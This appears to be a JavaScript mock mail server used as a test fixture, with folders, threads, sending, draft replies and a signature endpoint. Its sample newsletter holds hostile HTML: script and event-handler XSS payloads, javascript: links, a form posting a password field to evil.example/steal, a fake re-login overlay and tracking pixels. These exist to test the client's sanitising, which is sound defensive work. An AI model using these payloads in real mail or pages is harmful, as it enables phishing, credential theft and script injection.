// The mailbox of the fake knowledge server: folders with lists, threads, search, read marking,
// archiving, sending, assistant drafts, contact suggestions and the signature.
//
// state.mail.sent records every accepted POST /mail/send body; a reply is also appended to its
// thread as the user's own message, so a refetch after sending finds it. state.mail.sendError,
// when set, makes the next send answer 502 with that detail.
import { checkFields, checkWrite, isText, isTextList } from "./inbox.mjs";

const HOSTILE_HTML = [
  "<p>Hallo <b>Anna</b>, hier der Newsletter.</p>",
  "<script>window.__pwned = 'script'</script>",
  '<img src="x" onerror="window.__pwned = \'onerror\'" alt="x">',
  '<p onclick="window.__pwned = \'onclick\'" id="clickme">Klick mich</p>',
  '<a href="javascript:window.__pwned = \'js-link\'" id="jslink">Gewinn abholen</a> ',
  '<a href="https://example.org/angebot" id="weblink" target="_top">Angebot ansehen</a> ',
  '<a href="mailto:jana@kunde.de" id="maillink">Mail an Jana</a> ',
  '<a href="/logout" id="relativelink">Abmelden</a>',
  '<form action="https://evil.example/steal" method="post" id="evilform"><input name="pw" value="1"><button type="submit" id="formbtn">Bestätigen</button></form>',
  '<iframe src="https://evil.example/frame"></iframe>',
  "<style>body { display: none }</style>",
  '<svg onload="window.__pwned = \'svg\'"><circle r="4"></circle></svg>',
  '<meta http-equiv="refresh" content="0; url=https://evil.example">',
  '<div id="overlay" style="position: fixed; top: 0; right: 0; width: 120px; height: 100px; z-index: 9999; background: rgba(255, 0, 0, 0.3)">Bitte neu anmelden</div>',
  // Remote content: a tracking pixel, a background and a video of a third party ({{TRACKER}}),
  // and an image map whose area links out.
  '<img id="pixel" src="{{TRACKER}}/pixel.gif?mail=m3" width="1" height="1" alt="">',
  '<div id="remotebg" style="width: 40px; height: 20px; background-image: url({{TRACKER}}/bg.png)">Hintergrund</div>',
  '<video id="remotevideo" src="{{TRACKER}}/clip.mp4" poster="{{TRACKER}}/poster.png" autoplay muted width="80" height="40"></video>',
  // A comment opener inside a string and inside an unquoted url(): CSS reads both as addresses.
  `<div id="commentbg" style="width: 40px; height: 20px; background: url('data:image/png/*'), url('{{TRACKER}}/quoted.png*/')">a</div>`,
  '<div id="commentbg2" style="width: 40px; height: 20px; background: url(data:image/png/*), url({{TRACKER}}/unquoted.png*/)">b</div>',
  '<img src="data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7" usemap="#karte" width="60" height="30" alt="Karte">',
  '<map name="karte"><area id="arealink" shape="rect" coords="0,0,60,30" href="https://example.org/karte"></map>',
  '<div id="divRplyFwdMsg"><b>Von:</b> Alte Liste<br>Die vorige Ausgabe.</div>',
].join("\n");

const HOSTILE_PLAIN = [
  "Hallo Anna,",
  "siehe [hier](javascript:window.__pwned='md-link') und <script>window.__pwned='raw'</script>",
  "und [die Seite](https://example.org/plain).",
  "",
  "Am 14.12.2026 um 10:00 schrieb Tom Weiß <tom@example.com>:",
  "> Alte Nachricht",
].join("\n");

function item(id, o) {
  return {
    id,
    graph_id: "g-" + id,
    doc_id: null,
    conv_key: "c-" + id,
    subject: null,
    label: null,
    sender_name: null,
    sender_email: null,
    direction: "inbound",
    ts: 0,
    is_read: true,
    snippet: null,
    you_replied_last: false,
    source_kind: "outlook",
    permalink: "https://outlook.office.com/mail/id/" + id,
    ...o,
  };
}

function sample() {
  const now = Math.floor(Date.now() / 1000);
  const folders = {
    inbox: [
      item("m1", {
        subject: "Angebot Q3",
        sender_name: "Jana Berg",
        sender_email: "jana@kunde.de",
        ts: now - 600,
        is_read: false,
        snippet: "Hier das aktualisierte Angebot …",
      }),
      item("m2", {
        subject: "Termin nächste Woche",
        sender_name: "Tom Weiß",
        sender_email: "tom@example.com",
        ts: now - 86400 * 2,
        snippet: "Passt dir Dienstag?",
      }),
      item("m3", {
        subject: "Newsletter Dezember",
        sender_name: "Werbung",
        sender_email: "news@evil.example",
        ts: now - 86400 * 3,
        snippet: "Hallo Anna, hier der Newsletter.",
      }),
      item("m4", {
        subject: "Link im Text",
        sender_name: "Tom Weiß",
        sender_email: "tom@example.com",
        ts: now - 86400 * 4,
        snippet: "siehe hier",
      }),
    ],
    sent: [
      item("s1", {
        subject: "Re: Budget",
        sender_name: "Anna",
        sender_email: "anna@example.com",
        direction: "outbound",
        ts: now - 86400,
        snippet: "Budget passt so.",
      }),
    ],
    archive: [
      item("a1", {
        subject: "Alte Rechnung",
        sender_name: "Buchhaltung",
        sender_email: "buch@kunde.de",
        ts: now - 86400 * 30,
        snippet: "Rechnung 2026-11",
      }),
    ],
    "Projekte/Kunde A": [
      item("k1", {
        subject: "Kickoff Kunde A",
        sender_name: "Jana Berg",
        sender_email: "jana@kunde.de",
        ts: now - 86400 * 5,
        is_read: false,
        snippet: "Agenda im Anhang",
      }),
    ],
  };
  const threads = {
    "g-m1": [
      {
        graph_id: "g-m1-0",
        subject: "Angebot Q3",
        sender_name: "Anna",
        sender_email: "anna@example.com",
        direction: "outbound",
        ts: now - 86400,
        to: ["jana@kunde.de"],
        cc: [],
        body: "Hallo Jana,\n\nkannst du mir das Angebot schicken?\n\nAnna",
      },
      {
        graph_id: "g-m1",
        subject: "AW: Angebot Q3",
        sender_name: "Jana Berg",
        sender_email: "jana@kunde.de",
        direction: "inbound",
        ts: now - 600,
        to: "anna@example.com; tom@example.com",
        cc: ["chef@kunde.de", "Anna@Example.com"],
        body: "Hallo Anna,\n\nhier das aktualisierte Angebot.\n\nViele Grüße\nJana\n\nVon: Anna <anna@example.com>\nGesendet: Montag\nkannst du mir das Angebot schicken?",
        attachments: [
          {
            name: "Angebot.pdf",
            size: 245760,
            content_type: "application/pdf",
            url: "https://example.org/files/angebot.pdf",
          },
        ],
      },
    ],
    "g-m2": [
      {
        graph_id: "g-m2",
        subject: "Termin nächste Woche",
        sender_name: "Tom Weiß",
        sender_email: "tom@example.com",
        direction: "inbound",
        ts: now - 86400 * 2,
        to: ["anna@example.com"],
        body: "Passt dir Dienstag?",
      },
    ],
    "g-m3": [
      {
        graph_id: "g-m3",
        subject: "Newsletter Dezember",
        sender_name: "Werbung",
        sender_email: "news@evil.example",
        direction: "inbound",
        ts: now - 86400 * 3,
        to: ["anna@example.com"],
        body: "Newsletter",
        body_html: HOSTILE_HTML,
      },
    ],
    "g-m4": [
      {
        graph_id: "g-m4",
        subject: "Link im Text",
        sender_name: "Tom Weiß",
        sender_email: "tom@example.com",
        direction: "inbound",
        ts: now - 86400 * 4,
        to: ["anna@example.com"],
        body: HOSTILE_PLAIN,
      },
    ],
  };
  return {
    folders,
    threads,
    sent: [],
    drafts: [],
    reads: [],
    archived: [],
    signature: { html: "", on_new: true, on_reply: true, updated_at: null },
    signatureSaves: [],
    sendError: null,
  };
}

const MODES = new Set(["reply", "replyAll", "forward", "new"]);
const ACTIONS = new Set(["draft", "improve", "proofread", "shorter", "longer"]);
const CUSTOM_NAMES = { "Projekte/Kunde A": "Kunde A" };

function findItem(mail, graphId) {
  for (const [folder, list] of Object.entries(mail.folders)) {
    const i = list.findIndex((m) => m.graph_id === graphId);
    if (i >= 0) return { folder, list, i, item: list[i] };
  }
  return null;
}

function intParam(q, name, dflt, min, max) {
  if (!q.has(name)) return dflt;
  const n = Number(q.get(name));
  return Number.isInteger(n) && n >= min && n <= max ? n : null;
}

function thread(ctx) {
  const { res, state, q, send } = ctx;
  const gid = q.get("graph_id");
  if (ctx.p === "/mails/thread") {
    const doc = q.get("doc_id");
    if (!doc) return send(res, 422, { detail: "doc_id required" });
    return send(res, 200, { messages: [] });
  }
  if (!gid) return send(res, 422, { detail: "graph_id required" });
  const tracker = state.trackerUrl ?? "http://127.0.0.1:9";
  const messages = (state.mail.threads[gid] ?? []).map((m) =>
    m.body_html ? { ...m, body_html: m.body_html.replaceAll("{{TRACKER}}", tracker) } : m,
  );
  return send(res, 200, { messages });
}

export default {
  init(state) {
    state.mail = sample();
  },
  routes: [
    {
      method: "GET",
      path: "/mails",
      handle: ({ res, state, q, send }) => {
        const limit = intParam(q, "limit", 50, 1, 200);
        const offset = intParam(q, "offset", 0, 0, 1e6);
        if (limit === null || offset === null) return send(res, 422, { detail: "invalid paging" });
        const list = state.mail.folders[q.get("folder") ?? "inbox"] ?? [];
        const sorted = [...list].sort((a, b) => b.ts - a.ts);
        return send(res, 200, {
          mails: sorted.slice(offset, offset + limit),
          total: list.length,
          has_more: offset + limit < list.length,
        });
      },
    },
    {
      method: "GET",
      path: "/mails/folders",
      handle: ({ res, state, send }) => {
        const names = { inbox: "Posteingang", sent: "Gesendet", archive: "Archiv" };
        const folders = Object.entries(state.mail.folders).map(([folder, list]) => ({
          folder,
          name: names[folder] ?? CUSTOM_NAMES[folder] ?? folder,
          unread: folder === "sent" ? 0 : list.filter((m) => m.is_read === false).length,
        }));
        return send(res, 200, { folders });
      },
    },
    {
      method: "GET",
      path: "/mails/search",
      handle: ({ res, state, q, send }) => {
        const term = (q.get("q") ?? "").trim().toLowerCase();
        if (term.length < 2) return send(res, 422, { detail: "query too short" });
        const all = Object.values(state.mail.folders).flat();
        const hits = all.filter((m) =>
          [m.subject, m.sender_name, m.sender_email, m.snippet].some((v) =>
            String(v ?? "")
              .toLowerCase()
              .includes(term),
          ),
        );
        return send(res, 200, { mails: hits.slice(0, Number(q.get("limit")) || 12) });
      },
    },
    { method: "GET", path: "/mails/thread", handle: thread },
    { method: "GET", path: "/mails/thread-live", handle: thread },
    { method: "GET", path: "/mails/thread-local", handle: thread },
    {
      method: "GET",
      path: "/mails/unread-count",
      handle: ({ res, state, send }) =>
        send(res, 200, { unread: state.mail.folders.inbox.filter((m) => m.is_read === false).length }),
    },
    {
      method: "POST",
      path: "/mail/read",
      handle: (ctx) => {
        const { res, state, b, send } = ctx;
        if (!checkWrite(ctx) || !checkFields(ctx, { graph_id: isText(b.graph_id), read: typeof b.read === "boolean" }))
          return;
        const hit = findItem(state.mail, b.graph_id);
        if (!hit) return send(res, 404, { detail: "unknown mail" });
        hit.item.is_read = b.read;
        state.mail.reads.push({ graph_id: b.graph_id, read: b.read });
        return send(res, 200, { ok: true });
      },
    },
    {
      method: "POST",
      path: "/mail/archive",
      handle: (ctx) => {
        const { res, state, b, send } = ctx;
        if (
          !checkWrite(ctx) ||
          !checkFields(ctx, { graph_id: isText(b.graph_id), archived: typeof b.archived === "boolean" })
        )
          return;
        const hit = findItem(state.mail, b.graph_id);
        if (!hit) return send(res, 404, { detail: "unknown mail" });
        const target = b.archived ? "archive" : "inbox";
        if (hit.folder !== target) {
          hit.list.splice(hit.i, 1);
          state.mail.folders[target].push(hit.item);
        }
        state.mail.archived.push({ graph_id: b.graph_id, archived: b.archived });
        return send(res, 200, { ok: true });
      },
    },
    {
      method: "POST",
      path: "/mail/send",
      handle: (ctx) => {
        const { res, state, b, send, user } = ctx;
        if (!checkWrite(ctx)) return;
        const attachmentsOk =
          Array.isArray(b.attachments) &&
          b.attachments.every((a) => a && isText(a.name) && isText(a.content_type) && isText(a.data_base64));
        const ok = checkFields(ctx, {
          graph_id: isText(b.graph_id) && (b.mode === "new" ? b.graph_id === "" : b.graph_id !== ""),
          mode: MODES.has(b.mode),
          body: isText(b.body),
          to: isTextList(b.to) && b.to.length > 0 && b.to.every((a) => a.includes("@")),
          cc: isTextList(b.cc),
          bcc: isTextList(b.bcc),
          subject: b.subject === undefined || isText(b.subject),
          attachments: attachmentsOk,
        });
        if (!ok) return;
        if (state.mail.sendError) {
          const detail = state.mail.sendError;
          state.mail.sendError = null;
          return send(res, 502, { detail });
        }
        state.mail.sent.push(b);
        const list = b.graph_id
          ? Object.entries(state.mail.threads).find(([, msgs]) => msgs.some((m) => m.graph_id === b.graph_id))
          : null;
        if (list) {
          list[1].push({
            graph_id: "g-sent-" + state.mail.sent.length,
            subject: b.subject ?? null,
            sender_name: "Anna",
            sender_email: user,
            direction: "outbound",
            ts: Math.floor(Date.now() / 1000),
            to: b.to,
            cc: b.cc,
            body: b.body,
          });
        }
        return send(res, 200, { ok: true });
      },
    },
    {
      method: "POST",
      path: "/mail/draft-reply",
      handle: (ctx) => {
        const { res, state, b, send } = ctx;
        if (!checkWrite(ctx)) return;
        const ok = checkFields(ctx, {
          tone: b.tone === "friendly",
          action: ACTIONS.has(b.action),
          mode: MODES.has(b.mode),
          to: isTextList(b.to),
          messages: Array.isArray(b.messages) && b.messages.every((m) => m && isText(m.body)),
          instructions: b.instructions === undefined || isText(b.instructions),
        });
        if (!ok) return;
        state.mail.drafts.push(b);
        if (b.action === "draft" && b.mode !== "new" && b.messages.length === 0)
          return send(res, 422, { detail: "nothing to answer" });
        const last = b.messages[b.messages.length - 1];
        const name = last?.sender_name ? last.sender_name.split(" ")[0] : "zusammen";
        const draft =
          b.action === "draft"
            ? `Hallo ${name},\n\ndanke für deine Nachricht – ich schaue mir das Angebot bis Freitag an.\n\nViele Grüße\nAnna`
            : String(b.instructions ?? "").trim() + " (überarbeitet)";
        return send(res, 200, { draft });
      },
    },
    {
      method: "GET",
      path: "/contacts/suggest",
      handle: ({ res, q, send }) => {
        const term = (q.get("q") ?? "").trim().toLowerCase();
        const all = [
          { name: "Jana Berg", email: "jana@kunde.de", org: "Kunde GmbH" },
          { name: "Tom Weiß", email: "tom@example.com", org: null },
          { name: "Chef Kunde", email: "chef@kunde.de", org: "Kunde GmbH" },
        ];
        const items = term ? all.filter((c) => c.name.toLowerCase().includes(term) || c.email.includes(term)) : [];
        return send(res, 200, { items: items.slice(0, Number(q.get("limit")) || 8) });
      },
    },
    {
      method: "GET",
      path: "/mail/signature",
      handle: ({ res, state, send }) => send(res, 200, state.mail.signature),
    },
    {
      method: "POST",
      path: "/mail/signature",
      handle: (ctx) => {
        const { res, state, b, send } = ctx;
        if (
          !checkWrite(ctx) ||
          !checkFields(ctx, {
            html: isText(b.html),
            on_new: typeof b.on_new === "boolean",
            on_reply: typeof b.on_reply === "boolean",
          })
        )
          return;
        state.mail.signature = {
          html: b.html,
          on_new: b.on_new,
          on_reply: b.on_reply,
          updated_at: new Date().toISOString(),
        };
        state.mail.signatureSaves.push(b);
        return send(res, 200, { ok: true });
      },
    },
  ],
};
